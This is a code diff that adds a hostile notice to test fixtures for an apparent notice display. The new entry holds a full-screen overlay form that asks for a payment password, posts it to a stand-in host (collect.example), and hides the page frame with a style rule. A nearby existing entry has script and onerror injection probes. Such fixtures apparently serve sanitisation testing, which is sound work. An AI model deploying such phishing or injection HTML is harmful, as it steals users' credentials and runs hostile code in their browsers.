@@ -45,6 +45,19 @@ const NOTICES = (): Notice[] => [
     content: '<p>请勿向他人透露<b>验证码</b>。</p><script>window.__noticeRan = 1</script><img src="/sandbox-files/none.png" onerror="window.__noticeRan = 2">',
   },
   {
+    // a hostile text: a form drawn over the whole screen, a style sheet, a call link and a web link
+    id: 'n806',
+    title: '账户验证通知',
+    publishTime: '2026-12-08 11:00:00',
+    ifRead: 0,
+    content:
+      '<p>您的账户需要重新验证。</p>' +
+      '<form style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff" action="https://collect.example/take">' +
+      '<p>请输入支付密码</p><input name="pwd" type="password" placeholder="支付密码"><button type="submit">立即验证</button></form>' +
+      '<style>.page-frame{display:none}</style>' +
+      '<p>客服电话：<a href="tel:4001234567">400-123-4567</a>，详见<a href="https://okavu.example/help">帮助中心</a>。</p>',
+  },
+  {
     id: 'n803',
     title: '新版商家端上线',
     publishTime: '2026-12-01 10:00:00',
